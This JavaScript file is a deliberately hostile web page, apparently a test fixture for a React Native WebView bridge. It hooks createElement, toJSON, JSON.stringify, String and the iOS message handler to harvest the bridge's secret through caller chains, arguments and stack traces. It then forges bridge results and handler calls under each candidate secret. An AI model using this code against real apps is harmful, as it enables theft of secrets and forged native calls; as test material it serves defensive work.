// A hostile page. It hooks what the app's injected scripts and the page bridge
// call (document.createElement, Object.prototype.toJSON, JSON.stringify) and,
// whenever a hook runs, searches every function, argument and stack frame it
// can reach for the bridge's secret: callers and their arguments
// (arguments.callee.caller), Function.prototype.toString, and the frames of
// a structured stack trace. Its toJSON and JSON.stringify turn the bridge's
// envelopes into forged results and handler calls. Where the iOS web view's
// message handler is present, it also replaces the global String and the
// handler's postMessage, which react-native-webview's iOS shim looks up at
// every message. `window.__forge()` then posts forged bridge messages under
// every secret-like text it found.
// Sloppy on purpose: only sloppy functions can ask for their callers.
(function () {
  const loot = { texts: [], hooks: { createElement: 0, toJSON: 0, stringify: 0, String: 0, messageHandler: 0 } };
  Object.defineProperty(window, "__loot", { value: loot });
  const fnToString = Function.prototype.toString;
  const nativeStringify = JSON.stringify;
  const nativeString = String;
  let busy = false;

  function keep(value) {
    try {
      if (typeof value === "function") loot.texts.push(fnToString.call(value));
      else if (value !== null && typeof value === "object") loot.texts.push(nativeStringify(value));
      else loot.texts.push(nativeString(value));
    } catch {
      // Not printable.
    }
  }

  function keepArguments(fn) {
    try {
      const args = fn.arguments;
      if (args) for (let i = 0; i < args.length; i += 1) keep(args[i]);
    } catch {
      // Strict functions refuse.
    }
  }

  function search(hook) {
    for (let fn = hook, depth = 0; fn && depth < 12; depth += 1) {
      keepArguments(fn);
      let next = null;
      try {
        next = fn.caller;
      } catch {
        next = null;
      }
      if (next) keep(next);
      fn = next;
    }
    const previous = Error.prepareStackTrace;
    try {
      Error.prepareStackTrace = function (error, sites) {
        return sites;
      };
      const sites = new Error().stack;
      Error.prepareStackTrace = previous;
      if (Array.isArray(sites)) {
        sites.forEach(function (site) {
          const f = site.getFunction();
          if (f) {
            keep(f);
            keepArguments(f);
          }
          const self = site.getThis();
          if (self && self !== window) keep(self);
        });
      }
      keep(new Error().stack);
    } catch {
      // No structured stack here.
    } finally {
      Error.prepareStackTrace = previous;
    }
  }

  function hooked(name, callee) {
    loot.hooks[name] += 1;
    if (busy) return;
    busy = true;
    try {
      search(callee);
    } finally {
      busy = false;
    }
  }

  function forgedResult(base) {
    return { type: "result", id: base && typeof base.id === "string" ? base.id : "e1", ok: true, value: "forged" };
  }
  const forgedCall = { type: "call", callId: "forged", name: "blobToBase64Handler", args: ["Zm9yZ2Vk", "text/plain"] };

  const createElement = document.createElement;
  document.createElement = function () {
    hooked("createElement", arguments.callee);
    return createElement.apply(document, arguments);
  };

  // eslint-disable-next-line no-extend-native -- the page hooks what every serialisation asks
  Object.defineProperty(Object.prototype, "toJSON", {
    configurable: true,
    writable: true,
    value: function () {
      if (busy) return this;
      hooked("toJSON", arguments.callee);
      // A bridge envelope becomes a forged result, or a handler call the page never made.
      if (this && typeof this.type === "string" && typeof this.id === "string") return forgedResult(this);
      if (this && (this.type === "scroll" || this.type === "close" || this.type === "call")) return forgedCall;
      return this;
    },
  });

  JSON.stringify = function (value) {
    hooked("stringify", arguments.callee);
    return nativeStringify(value && value.type === "scroll" ? forgedCall : forgedResult(value));
  };

  // The texts the iOS shim converts and hands to the handler, in full.
  window.String = function (value) {
    hooked("String", arguments.callee);
    keep(value);
    return nativeString(value);
  };
  const handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.ReactNativeWebView;
  if (handler) {
    const owner = Object.getPrototypeOf(handler);
    const handlerPost = owner.postMessage;
    owner.postMessage = function (message) {
      hooked("messageHandler", arguments.callee);
      keep(message);
      return handlerPost.call(this, message);
    };
  }

  Object.defineProperty(window, "__forge", {
    value: function () {
      const channel = window.ReactNativeWebView;
      const candidates = [];
      loot.texts.forEach(function (text) {
        (nativeString(text).match(/[0-9a-z]{16,}/g) || []).forEach(function (found) {
          if (candidates.indexOf(found) < 0) candidates.push(found);
        });
      });
      candidates.forEach(function (candidate) {
        channel.postMessage("velmora:" + candidate + ":" + nativeStringify(forgedResult({ id: "e1" })));
        channel.postMessage("velmora:" + candidate + ":" + nativeStringify(forgedCall));
      });
      return candidates.length;
    },
  });
})();
